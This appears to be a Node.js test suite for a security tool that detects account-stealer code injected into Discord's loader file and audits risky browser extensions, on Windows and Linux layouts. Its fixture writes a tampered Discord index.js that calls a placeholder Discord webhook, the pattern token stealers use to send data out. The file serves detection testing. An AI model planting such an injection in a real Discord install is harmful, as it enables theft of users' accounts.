// The stealer shield and the extension audit through the real binary, with
// fixture installs of Discord and the browsers under a temporary home: in
// the Windows layout (the folder variables set) and the Linux one (unset).
import { test } from 'node:test';
import assert from 'node:assert/strict';
import fs from 'node:fs';
import path from 'node:path';
import { makeEnv, start, waitFor } from './harness.mjs';

const STANDARD = "module.exports = require('./core.asar');";
const INJECTED = `${STANDARD}\nconst https = require('https');\nhttps.get('https://discord.com/api/webhooks/1/x');\n`;
const A = 'a'.repeat(32);
const B = 'b'.repeat(32);
const C = 'c'.repeat(32);

function write(p, text) {
  fs.mkdirSync(path.dirname(p), { recursive: true });
  fs.writeFileSync(p, text);
}

function extension(root, profile, id, manifest) {
  write(path.join(root, profile, 'Extensions', id, '1.0_0', 'manifest.json'), JSON.stringify(manifest));
}

async function stealerEvents(app) {
  const s = await app.api('/api/status');
  return s.events.filter((e) => e.kind === 'stealer');
}

test('Windows layout: alert at start, listing, approve, repair, restart', async () => {
  const e = makeEnv();
  write(e.settingsFile, JSON.stringify({ protect: false, net_guard: false, defender: false, cloud: false, notify: false }));
  const loader = path.join(e.dirs.local, 'Discord', 'app-1.0.9013', 'modules', 'discord_desktop_core-1',
    'discord_desktop_core', 'index.js');
  const canary = path.join(e.dirs.local, 'DiscordCanary', 'app-1.0.60', 'modules', 'discord_desktop_core-2',
    'discord_desktop_core', 'index.js');
  write(loader, INJECTED);
  write(canary, `\uFEFF${STANDARD}\n`);
  const chrome = path.join(e.dirs.local, 'Google', 'Chrome', 'User Data');
  extension(chrome, 'Default', A, { name: 'Tab Spy', version: '1.0', permissions: ['tabs', 'cookies'], host_permissions: ['<all_urls>'] });
  const baseline = path.join(e.dataDir, 'extensions.json');
  let app = await start(e);
  try {
    // The watcher's first pass runs at start.
    const alert = await waitFor(async () => (await stealerEvents(app)).find((ev) => ev.sev === 'critical'),
      15000, 50, 'the Discord alert');
    assert.equal(alert.path, loader);
    assert.equal(alert.ref, `discord|${loader}`);
    assert.match(alert.en, /^An account stealer was injected into Discord \(Discord\)/);
    let status = await app.api('/api/status');
    assert.ok(status.todo.includes('discord'), JSON.stringify(status.todo));

    // The first comparison learnt what was installed.
    await waitFor(() => fs.existsSync(baseline), 5000, 25, 'the baseline');
    assert.deepEqual(JSON.parse(fs.readFileSync(baseline, 'utf8')), [`Chrome/${A}`]);
    let st = await app.api('/api/stealer');
    assert.deepEqual(st.discord, [
      { client: 'Discord', path: loader, status: 'injected', detail: 'api/webhooks' },
      { client: 'DiscordCanary', path: canary, status: 'clean' },
    ]);
    assert.deepEqual(st.extensions, [{ browser: 'Chrome', id: A, name: 'Tab Spy', new: false }]);

    const audit = await app.api('/api/extensions');
    assert.equal(audit.items.length, 1);
    assert.equal(audit.items[0].level, 'danger');
    assert.deepEqual(audit.items[0].perms, ['tabs', 'cookies', '<all_urls>']);

    // Installed afterwards, in two profiles: listed twice as new, approved once.
    extension(chrome, 'Default', B, { name: 'Coupons' });
    extension(chrome, 'Profile 1', B, { name: 'Coupons' });
    extension(chrome, 'Default', C, { name: 'Not approved' });
    st = await app.api('/api/stealer');
    assert.equal(st.extensions.length, 4);
    assert.deepEqual(st.extensions.filter((x) => x.new).map((x) => x.id).sort(), [B, B, C]);
    assert.deepEqual(await app.api('/api/stealer/approve', { Browser: 'Chrome', ID: B }), { ok: true });
    st = await app.api('/api/stealer');
    assert.deepEqual(st.extensions.filter((x) => x.new).map((x) => x.id), [C]);
    assert.deepEqual(JSON.parse(fs.readFileSync(baseline, 'utf8')), [`Chrome/${A}`, `Chrome/${B}`]);

    // Repair: only a current loader, backed up first, then clean.
    assert.deepEqual(await app.api('/api/stealer/repair', { Path: path.join(e.dirs.home, 'x.js') }),
      { ok: false, error: 'file does not exist' });
    assert.deepEqual(await app.api('/api/stealer/repair', { Path: loader }), { ok: true });
    assert.equal(fs.readFileSync(loader, 'utf8'), STANDARD);
    const qdir = path.join(e.dirs.local, 'Torvelle', 'Quarantine');
    const backups = fs.readdirSync(qdir).filter((n) => /^discord-index-\d{8}-\d{6}\.js\.bak$/.test(n));
    assert.equal(backups.length, 1, fs.readdirSync(qdir).join());
    assert.equal(fs.readFileSync(path.join(qdir, backups[0]), 'utf8'), INJECTED);
    st = await app.api('/api/stealer');
    assert.equal(st.discord[0].status, 'clean');
    status = await app.api('/api/status');
    assert.ok(!status.todo.includes('discord'));
  } finally {
    await app.stop();
  }
  // After a restart the still-unapproved extension is alerted once more,
  // by the first pass; the approved one is not.
  app = await start(e);
  try {
    const ev = await waitFor(async () => (await stealerEvents(app)).find((x) => x.ref === `ext|Chrome/${C}`),
      15000, 50, 'the extension alert');
    assert.equal(ev.sev, 'med');
    assert.equal(ev.en, 'A new Chrome extension was installed: Not approved — make sure you installed it');
    assert.ok(!(await stealerEvents(app)).some((x) => x.ref === `ext|Chrome/${B}` || x.sev === 'critical'));
  } finally {
    await app.stop();
    e.cleanup();
  }
});

test('Linux layout: the XDG config folder and Flatpak homes', async () => {
  const e = makeEnv();
  for (const v of ['LOCALAPPDATA', 'APPDATA', 'USERPROFILE']) delete e.env[v];
  e.dataDir = path.join(e.dirs.home, '.local', 'share', 'Kestrane');
  e.instanceFile = path.join(e.dataDir, 'instance.json');
  write(path.join(e.dataDir, 'settings.json'),
    JSON.stringify({ protect: false, net_guard: false, defender: false, cloud: false, notify: false }));
  const config = path.join(e.dirs.home, '.config');
  const loader = path.join(config, 'discord', '0.0.76', 'modules', 'discord_desktop_core', 'index.js');
  const flatpak = path.join(e.dirs.home, '.var', 'app', 'com.discordapp.DiscordCanary', 'config', 'discordcanary',
    '0.0.500', 'modules', 'discord_desktop_core-1', 'discord_desktop_core', 'index.js');
  write(loader, INJECTED);
  write(flatpak, `require('/home/x/.config/Vencord/dist/patcher.js');\n${STANDARD}`);
  extension(path.join(config, 'chromium'), 'Default', A, { name: 'Reader', version: '2', permissions: ['storage'] });
  extension(path.join(config, 'google-chrome'), 'Profile 3', B, { name: 'Helper', permissions: ['history'] });
  const app = await start(e);
  try {
    const alert = await waitFor(async () => (await stealerEvents(app)).find((ev) => ev.sev === 'critical'),
      15000, 50, 'the Discord alert');
    assert.equal(alert.path, loader);
    const st = await app.api('/api/stealer');
    assert.deepEqual(st.discord.map((d) => [d.client, d.path, d.status, d.detail]).sort(), [
      ['Discord', loader, 'injected', 'api/webhooks'],
      ['DiscordCanary', flatpak, 'mod', 'Vencord'],
    ].sort());
    assert.deepEqual(st.extensions.map((x) => `${x.browser}/${x.name}`), ['Chrome/Helper', 'Chromium/Reader']);
    const audit = await app.api('/api/extensions');
    assert.deepEqual(audit.items.map((x) => [x.browser, x.name, x.level]), [['Chrome', 'Helper', 'warn'], ['Chromium', 'Reader', 'ok']]);
    assert.deepEqual(await app.api('/api/stealer/repair', { Path: loader }), { ok: true });
    assert.equal(fs.readFileSync(loader, 'utf8'), STANDARD);
    const qdir = path.join(e.dirs.home, '.local', 'share', 'Torvelle', 'Quarantine');
    assert.equal(fs.readdirSync(qdir).filter((n) => n.startsWith('discord-index-')).length, 1);
  } finally {
    await app.stop();
    e.cleanup();
  }
});
